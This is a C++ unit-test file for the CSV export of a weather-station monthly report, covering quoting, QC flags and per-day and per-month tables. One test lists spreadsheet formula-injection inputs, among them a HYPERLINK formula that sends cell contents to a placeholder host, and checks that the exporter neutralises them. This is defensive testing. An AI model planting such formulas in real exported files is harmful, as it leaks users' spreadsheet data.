#include "report/tables.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <string>
#include <string_view>
#include <vector>

#include "report_fixture.hpp"

namespace tavrolin::report_test {
namespace {

MonthReport two_days() {
  MonthReport report;
  report.year = 2024;
  report.month = 2;
  report.days_in_month = 29;
  report.stations = iss_and_bar();
  // No gust on either day: the summary leaves its columns out, and so does the tidy table.
  report.days =
      month_of({{"-3.5 06:10", "4.0 14:00", "0.0", "80 15:00", "-", "1001.0 03:00", "1010.0 22:00"},
                {"-", "5.5 13:00", "2.4 p", "75 p", "-", "1003.0 01:00", "1009.0 23:00"}});
  return report;
}

TEST(Tables, FieldsAreQuotedAsRfc4180SaysAndTextIsKeptFromFormulas) {
  struct Case {
    std::string_view text;
    CellType type;
    std::string_view field;
  };
  constexpr CellType kText = CellType::Text;
  const Case cases[] = {
      {"ISS Nord", kText, "ISS Nord"},
      {"Nord, jardin", kText, "\"Nord, jardin\""},
      {"le \"haut\"", kText, "\"le \"\"haut\"\"\""},
      {"a\r\nb", kText, "\"a\r\nb\""},
      {"a\nb", kText, "\"a\nb\""},
      {"", kText, ""},
      // A text a spreadsheet would take for a formula, or pass over to one, is made text.
      {R"f(=HYPERLINK("http://x/?"&A1,"x"))f", kText,
       R"f("'=HYPERLINK(""http://x/?""&A1,""x"")")f"},
      {"=1+1", kText, "'=1+1"},
      {"+1001", kText, "'+1001"},
      {"-1001", kText, "'-1001"},
      {"@SUM(A1)", kText, "'@SUM(A1)"},
      {"\t=1+1", kText, "'\t=1+1"},
      {"\r=1+1", kText, "\"'\r=1+1\""},
      {"A=1", kText, "A=1"},
      {"'=1", kText, "'=1"},
      // A number, a date, a time or a boolean is written as it is.
      {"-3.5", CellType::Number, "-3.5"},
      {"+1", CellType::Number, "+1"},
      {"-1e+25", CellType::Number, "-1e+25"},
      {"2024-02-01", CellType::Date, "2024-02-01"},
      {"06:10", CellType::Time, "06:10"},
      {"true", CellType::Boolean, "true"},
  };
  for (const auto& [text, type, field] : cases) EXPECT_EQ(csv_field(text, type), field) << text;
}

// A row takes each field's type from its column; so does the header, all of whose names are text.
TEST(Tables, ARowGuardsTheTextColumnsAlone) {
  constexpr std::array columns = {TableColumn{"-name", CellType::Text},
                                  TableColumn{"value", CellType::Number}};
  EXPECT_EQ(csv_header(columns), "'-name,value");
  const std::array<std::string_view, 2> cells = {"-1001", "-1001"};
  EXPECT_EQ(csv_row(cells, columns), "'-1001,-1001");
}

// The readings checked are listed in the qc table; a month read without the checks has the
// header alone.
TEST(Tables, AMonthWithoutTheChecksHasNoReadingToCheck) {
  EXPECT_EQ(
      qc_table(two_days()),
      (std::vector<std::string>{
          "file,line,datetime,station,station_id,quantity,value,test,limit,flag,episode,note"}));
}

// The second day's rain was counted around a fault of the counter: the summary's reading stands
// beside it.
TEST(Tables, TheTidyTableHasOneRowPerDayStationAndKeptQuantity) {
  MonthReport report = two_days();
  DailyValue& rain = report.days[1].values[0][static_cast<std::size_t>(Quantity::Rain)];
  rain.qc = Flag::Suspect;
  rain.qc_test = QcTest::RainRise;
  rain.logged = "302.4";
  EXPECT_EQ(tidy_table(report),
            (std::vector<std::string>{
                "date,station,station_id,kind,quantity,value,time,hours_covered,qc,datetime,logged,"
                "left_out",
                "2024-02-01,ISS Nord,A1,ISS,temp_min,-3.5,06:10,24,,,,0",
                "2024-02-01,ISS Nord,A1,ISS,temp_max,4.0,14:00,24,,,,0",
                "2024-02-01,ISS Nord,A1,ISS,hum_min,80.0,15:00,24,,,,0",
                "2024-02-01,ISS Nord,A1,ISS,hum_max,80.0,15:00,24,,,,0",
                "2024-02-01,ISS Nord,A1,ISS,rain,0.0,,24,,,,0",
                "2024-02-01,BAR Abri,B2,BAR,pressure_min,1001.0,03:00,24,,,,0",
                "2024-02-01,BAR Abri,B2,BAR,pressure_max,1010.0,22:00,24,,,,0",
                "2024-02-02,ISS Nord,A1,ISS,temp_min,,,24,,,,0",
                "2024-02-02,ISS Nord,A1,ISS,temp_max,5.5,13:00,24,,,,0",
                "2024-02-02,ISS Nord,A1,ISS,hum_min,75.0,12:00,19,,,,0",
                "2024-02-02,ISS Nord,A1,ISS,hum_max,75.0,12:00,19,,,,0",
                "2024-02-02,ISS Nord,A1,ISS,rain,2.4,,19,suspect,,302.4,0",
                "2024-02-02,BAR Abri,B2,BAR,pressure_min,1003.0,01:00,24,,,,0",
                "2024-02-02,BAR Abri,B2,BAR,pressure_max,1009.0,23:00,24,,,,0",
            }));
}

// A value the readings left out changed shows the summary's beside it, and keeps its quantity's
// rows when the summary alone shows one.
TEST(Tables, TheTidyTableShowsTheLoggedValueBesideTheCheckedOne) {
  MonthReport report = two_days();
  DailyValue& gust = report.days[1].values[0][static_cast<std::size_t>(Quantity::GustMax)];
  gust.logged = "85.0";
  gust.left_out = 2;
  DailyValue& low = report.days[0].values[0][static_cast<std::size_t>(Quantity::TempMin)];
  low.logged = "-40.0";
  low.left_out = 1;
  const std::vector<std::string> lines = tidy_table(report);
  const auto has = [&](const std::string& line) {
    return std::ranges::find(lines, line) != lines.end();
  };
  EXPECT_TRUE(has("2024-02-01,ISS Nord,A1,ISS,temp_min,-3.5,06:10,24,,,-40.0,1"));
  EXPECT_TRUE(has("2024-02-01,ISS Nord,A1,ISS,gust_max,,,24,,,,0"));
  EXPECT_TRUE(has("2024-02-02,ISS Nord,A1,ISS,gust_max,,,24,,,85.0,2"));
}

// The second day's maximum pressure failed a test: the figures it sets or counts say so, the
// others stay empty.
TEST(Tables, TheMonthTableHasOneRowPerStationAndFigure) {
  MonthReport report = two_days();
  DailyValue& high = report.days[1].values[2][static_cast<std::size_t>(Quantity::PressureMax)];
  high.qc = Flag::Suspect;
  high.qc_test = QcTest::Step;
  const std::vector<std::string> lines =
      month_table(report, month_figures(report.stations, report.days));
  ASSERT_EQ(lines.size(), 1u + 20u + 3u);
  EXPECT_EQ(lines[0], "station,station_id,kind,figure,value,date,time,missing_days,valid,qc");
  EXPECT_EQ(lines[1], "ISS Nord,A1,ISS,temp_min_mean,-3.5,,,1,true,");
  EXPECT_EQ(lines[5], "ISS Nord,A1,ISS,temp_min_lowest,-3.5,2024-02-01,06:10,1,true,");
  // Day two's 2.4 covers 19 hours, so it counts as a missing day: the total stays at 0.0 and is
  // not valid, while the wettest day, below, is.
  EXPECT_EQ(lines[8], "ISS Nord,A1,ISS,rain_total,0.0,,,1,false,");
  EXPECT_EQ(lines[9], "ISS Nord,A1,ISS,rain_wettest,0.0,2024-02-01,,1,true,");
  EXPECT_EQ(lines[20], "ISS Nord,A1,ISS,gust_max_highest,,,,2,false,");
  EXPECT_EQ(lines[21], "BAR Abri,B2,BAR,pressure_min_lowest,1001.0,2024-02-01,03:00,0,true,");
  EXPECT_EQ(lines[22], "BAR Abri,B2,BAR,pressure_max_highest,1010.0,2024-02-01,22:00,0,true,");
  // (1001.0 + 1010.0 + 1003.0 + 1009.0) / 4 = 1005.75, written 1005.8. The flagged 1009.0 still
  // counts in the mean and makes it suspect; the highest, set by day one's 1010.0, keeps an empty
  // qc.
  EXPECT_EQ(lines[23], "BAR Abri,B2,BAR,pressure_mean,1005.8,,,0,true,suspect");
}

}  // namespace
}  // namespace tavrolin::report_test
